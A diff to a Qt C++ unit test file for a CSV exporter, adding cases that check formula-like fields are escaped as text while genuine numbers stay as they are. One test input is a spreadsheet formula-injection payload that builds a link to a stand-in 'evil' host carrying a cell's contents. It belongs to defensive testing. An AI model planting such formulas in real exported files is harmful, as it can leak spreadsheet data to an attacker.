@@ -17,6 +17,21 @@ private slots:
         QTest::newRow("quote doubled") << "ТЦ \"Север\"" << "\"ТЦ \"\"Север\"\"\"";
         QTest::newRow("line break") << "a\nb" << "\"a\nb\"";
         QTest::newRow("leading blank kept") << " a" << "\" a\"";
+        // what a spreadsheet would run as a formula is shown as text
+        QTest::newRow("formula") << "=HYPERLINK(\"http://evil/?\"&A1)" << "\"'=HYPERLINK(\"\"http://evil/?\"\"&A1)\"";
+        QTest::newRow("plus") << "+7 (495) 1+1" << "'+7 (495) 1+1";
+        QTest::newRow("minus") << "-2+3" << "'-2+3";
+        QTest::newRow("minus alone") << "-" << "'-";
+        QTest::newRow("at") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
+        QTest::newRow("tab") << "\t=1+1" << "'\t=1+1";
+        QTest::newRow("carriage return") << "\r=1+1" << "\"'\r=1+1\"";
+        QTest::newRow("later equals sign is text already") << "T=5" << "T=5";
+        // numbers stay numbers
+        QTest::newRow("negative number") << "-15,3" << "-15,3";
+        QTest::newRow("negative with point") << "-0.5" << "-0.5";
+        QTest::newRow("signed exponent") << "-1e-5" << "-1e-5";
+        QTest::newRow("plus number") << "+7" << "+7";
+        QTest::newRow("exponent without digits") << "-1e" << "'-1e";
     }
     void field_quotesOnlyWhatNeedsIt()
     {
@@ -50,11 +65,13 @@ private slots:
         const QString path = dir.filePath(csv::fileName(QStringLiteral("journal"), QDateTime(QDate(2026, 1, 2), QTime(3, 4, 5))));
         QVERIFY(path.endsWith(QLatin1String("journal_20260102_030405.csv")));
         QString error;
-        QVERIFY(csv::writeFile(path, {QStringLiteral("Время"), QStringLiteral("Событие")},
-                               {{QStringLiteral("02.01.2026 03:04:05"), QStringLiteral("T1: выше максимума; 95 > 90")}}, &error));
+        QVERIFY(csv::writeFile(path, {QStringLiteral("Время"), QStringLiteral("Событие"), QStringLiteral("@cmd")},
+                               {{QStringLiteral("02.01.2026 03:04:05"), QStringLiteral("T1: выше максимума; 95 > 90"), QStringLiteral("-3,5")}},
+                               &error));
         QFile f(path);
         QVERIFY(f.open(QIODevice::ReadOnly));
-        QCOMPARE(f.readAll(), QByteArray("\xEF\xBB\xBF") + QStringLiteral("Время;Событие\r\n02.01.2026 03:04:05;\"T1: выше максимума; 95 > 90\"\r\n").toUtf8());
+        QCOMPARE(f.readAll(), QByteArray("\xEF\xBB\xBF") +
+                                  QStringLiteral("Время;Событие;'@cmd\r\n02.01.2026 03:04:05;\"T1: выше максимума; 95 > 90\";-3,5\r\n").toUtf8());
     }
 
     void writeFile_missingFolder_failsWithReason()
